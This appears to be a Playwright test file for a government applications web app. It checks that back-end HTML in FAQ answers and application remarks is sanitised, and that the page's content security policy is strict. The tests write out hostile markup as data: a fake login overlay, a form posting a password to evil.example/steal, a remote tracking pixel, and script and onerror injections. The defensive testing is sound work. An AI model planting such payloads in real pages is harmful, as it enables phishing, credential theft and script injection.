import type { Locator, Page } from '@playwright/test';
import { BUILDING_PLAN_FILES } from '../src/services/building-plan/buildingPlanFiles.host';
import { tapMenu } from './menu';
import { expect, openAtHome, test } from './support';

/** Markup a hostile or broken back end could send, and what must hold once it is shown. */
const payloads: Array<[string, string, (shown: Locator, page: Page) => Promise<void>]> = [
  [
    'a full-screen overlay made with style',
    '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Your session ended. Log in below.</div>',
    async (shown) => {
      await expect(shown).toContainText('Your session ended. Log in below.');
      await expect(shown.locator('[data-back-end-html] :is([style], div)')).toHaveCount(0);
    },
  ],
  [
    'a form that posts to another site',
    '<form action="https://evil.example/steal" method="post"><input name="Password"><button>Log in</button></form>',
    async (shown) => await expect(shown.locator('[data-back-end-html] :is(form, input, button)')).toHaveCount(0),
  ],
  [
    'a remote image',
    '<p>See the map<img src="https://evil.example/pixel.png"></p>',
    async (shown) => {
      await expect(shown).toContainText('See the map');
      await expect(shown.locator('img')).toHaveCount(0);
    },
  ],
  [
    'an external link',
    '<p>Read <a href="https://www.valdoria.gov/info">more</a></p>',
    async (shown, page) => {
      const url = page.url();
      await shown.getByRole('link', { name: 'more' }).tap();
      await expect
        .poll(() =>
          page.evaluate(() => (window.calvenorTest!.platform.launcher as unknown as { opened: string[] }).opened),
        )
        .toEqual(['https://www.valdoria.gov/info']);
      expect(page.url()).toBe(url);
      await expect(shown).toBeVisible();
    },
  ],
  [
    'a script',
    '<p>Hello</p><script>window.hacked = "script"</script>',
    async (shown) => await expect(shown.locator('script')).toHaveCount(0),
  ],
  [
    'an image with an error handler',
    '<img src="x" onerror="window.hacked = \'onerror\'"><p>Hello</p>',
    async (shown) => await expect(shown.locator('img, [onerror]')).toHaveCount(0),
  ],
];

/** Where back-end HTML is shown; each opens the place once the back end sends the markup. */
const places: Array<[string, (page: Page, html: string) => Promise<Locator>]> = [
  [
    'an FAQ answer',
    async (page, html) => {
      await openAtHome(page);
      await page.evaluate((h) => window.calvenorTest!.backEnd.sendHtml(h), html);
      await tapMenu(page, 'FAQs');
      const screen = page.locator('[data-route="/faqs"]');
      await screen.getByRole('button', { name: 'How do I register?' }).click();
      return screen.locator('[id^="faq-answer-"]');
    },
  ],
  [
    "a tracking card's remark",
    async (page, html) => {
      await openAtHome(page, { loggedIn: true });
      await page.evaluate((h) => window.calvenorTest!.backEnd.sendHtml(h), html);
      await page.evaluate(() => window.calvenorTest!.nav.open('/my_applications', 0));
      const list = page.locator('[data-route="/my_applications"]');
      await list.getByRole('listitem').filter({ hasText: 'DT-2026-000502' }).getByRole('button').click();
      const card = page.locator('[data-route="/track_application"]');
      return card.getByRole('region', { name: 'Action' });
    },
  ],
];

for (const [place, open] of places) {
  for (const [payload, html, holds] of payloads) {
    test(`${place} with ${payload} cannot take over the screen`, async ({ page }) => {
      const foreign: string[] = [];
      page.on('request', (r) => void (r.url().includes('evil.example') && foreign.push(r.url())));
      const shown = await open(page, html);
      await expect(shown).toBeVisible();
      await holds(shown, page);
      expect(await page.evaluate(() => (window as unknown as { hacked?: string }).hacked)).toBeUndefined();
      expect(foreign).toEqual([]);
    });
  }
}

test('a picture of the file service in back-end HTML is fetched with the token and shown from memory', async ({
  page,
}) => {
  // The file service of the build's settings (.env), which the fake back end answers.
  const picture = 'https://files.calvenor.valdoria.gov:4032/Files/DownloadFile?dt=o&n=logo1.png&shown=remark';
  const asked: Array<string | undefined> = [];
  page.on('request', (r) => void (r.url() === picture && asked.push(r.headers().authorization)));
  const [, openRemark] = places[1];
  const shown = await openRemark(page, `<p>See the plan<img src="${picture}"></p>`);
  const image = shown.locator('[data-back-end-html] img');
  await expect(image).toHaveAttribute('src', /^blob:/);
  expect(await image.evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);
  expect(asked.length).toBeGreaterThan(0);
  for (const header of asked) expect(header).toMatch(/^Bearer \S+/);
});

test('the page carries a policy that posts forms and loads nothing but to its own hosts', async ({ page }) => {
  await openAtHome(page);
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  const sources = (name: string) =>
    policy!
      .split('; ')
      .find((d) => d.startsWith(`${name} `))!
      .split(' ')
      .slice(1);
  // The build's own hosts, and in this build with the fake back end the building-plan host it serves too.
  const fakeOnly = new URL(BUILDING_PLAN_FILES).origin;
  for (const directive of ['img-src', 'connect-src']) {
    for (const source of sources(directive).filter((s) => s !== fakeOnly)) {
      expect(source).toMatch(/^('self'|data:|blob:|https:\/\/[\w.-]+\.valdoria\.gov(:\d+)?)$/);
    }
  }
  expect(sources('worker-src')).toEqual(["'self'"]);
  // The fake back end's payment gateway is served by the app's own server.
  expect(sources('form-action')).toEqual(["'self'"]);
  // Its frame takes the gateway and any secure page it hands over to; the fake bank is on another port here.
  expect(sources('frame-src')).toEqual(["'self'", 'https:', 'http://127.0.0.1:*']);
});
